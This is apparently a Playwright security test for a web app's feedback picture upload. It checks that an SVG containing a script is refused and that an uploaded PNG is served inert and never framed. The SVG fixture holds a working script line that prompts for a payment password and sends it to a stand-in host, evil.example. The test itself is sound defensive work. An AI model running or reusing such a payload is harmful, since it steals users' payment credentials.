import { test, type Page } from '@playwright/test'
import { expect, MEMBER, pageErrors, pickFiles, shot, signInTo, topPage } from './support'

const pick = (page: Page, file: { name: string; mimeType: string; buffer: Buffer }) => pickFiles(page, () => topPage(page).getByTestId('picture-add').click(), file)

// a fake pay-password form that would post what is typed elsewhere
const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" width="300" height="200"><rect width="300" height="200" fill="#fe6600"/><script>fetch("https://evil.example/?p="+prompt("请输入支付密码"))</script></svg>')
// a 1 × 1 PNG
const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==', 'base64')

test('a picture that is a script is refused; an uploaded picture is served inert and never framed under the app bar', async ({ page }) => {
  await signInTo(page, MEMBER, 'pages/user/feedback/feedback')
  await pick(page, { name: 'picked.svg', mimeType: 'image/svg+xml', buffer: SVG })
  await expect(page.locator('.van-toast')).toContainText('只能上传图片或语音文件')
  await expect(topPage(page).getByTestId('picture')).toHaveCount(0)
  await expect(page.locator('.van-dialog')).toBeHidden()
  await shot(page, 'uploads-refused')

  await pick(page, { name: 'picked.png', mimeType: 'image/png', buffer: PNG })
  const picture = topPage(page).getByTestId('picture')
  await expect(picture).toHaveCount(1)
  const address = await picture.locator('img').first().getAttribute('src')
  expect(address).toMatch(/\/uploads\/\d{8}\/\w+\.png$/)
  const served = await page.request.get(address!)
  expect(served.headers()).toMatchObject({ 'content-type': 'image/png', 'x-content-type-options': 'nosniff', 'content-security-policy': 'sandbox' })

  await page.goto(`/#/pages/user/webview/webview?url=${encodeURIComponent(address!)}`)
  await expect(topPage(page).getByTestId('web-outside')).toContainText('该网页需在浏览器中打开')
  await expect(topPage(page).locator('iframe')).toHaveCount(0)
  expect(pageErrors(page)).toEqual([])
})
